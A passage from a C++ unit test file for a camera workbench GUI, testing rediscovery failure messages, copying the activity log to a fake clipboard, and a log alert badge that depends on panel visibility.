    c.undo();
  }
  w.notices->shown.reset();
  const Task looking = rig.tick(w);
  EXPECT_EQ(discovers(), before + 1) << "once nothing is in the way";
  EXPECT_TRUE(w.discovery->searching);
  // A rediscovery's failure says nothing but the welcome view's reason.
  rig.stub->sent.back().reply.set_exception(std::make_exception_ptr(Error("no network")));
  const auto heard = yielded<msg::Discovery>(looking);
  ASSERT_TRUE(heard);
  w.update_window(*heard);
  EXPECT_FALSE(w.notices->shown);
  EXPECT_EQ(Inside::welcome_model(w).issues, "no network");
  EXPECT_EQ(w.discovery->known_cameras.size(), 1u) << "what was known stays";
}

session::log::LogEntry entry(std::int64_t ms, std::string level, std::string message) {
  return {{ms, 3600}, std::move(level), std::move(message)};
}

TEST(ActivityLog, CopyPutsTheLogTextOnTheClipboard) {
  platform::fake::Shell shell;  // outlives the window's workers
  Rig rig;
  Workbench w = rig.boot();
  const std::int64_t t = 1'766'000'000'000;
  rig.stub->state.logs = {entry(t, "warn", "disk almost full")};
  rig.tick(w);
  w.update_window(msg::CopiedAndDismissed{features::copied_and_dismissed::CopyActivityLog{}}).run(shell, [](Message) {});
  EXPECT_EQ(shell.clipboard().text(), time_format::format_local(t)->stamp + " [warn] disk almost full");
}

TEST(LogAlert, TheBadgeCountsTheLogSeenOnlyWhileTheActivityPanelShows) {
  Rig rig;
  Workbench w = rig.boot();
  auto tick_with = [&](std::vector<session::log::LogEntry> logs) {
    rig.stub->state.logs = std::move(logs);
    rig.tick(w);
    return w.activity_log->alert;
  };
  using L = notice::Level;
  EXPECT_EQ(tick_with({entry(1, "warn", "a")}), L::warning);
  w.update_window(layout_msg(features::layout::ToggleActivity{}));
  EXPECT_EQ(tick_with({entry(5, "warn", "same")}), std::nullopt) << "seen in the open panel";
  // Only the image shown: the open panel is not in view.
  w.update_window(layout_msg(features::layout::ToggleImageOnly{}));
  EXPECT_EQ(tick_with({entry(9, "error", "new")}), L::error);
}

}  // namespace
}  // namespace rudivedava::gui
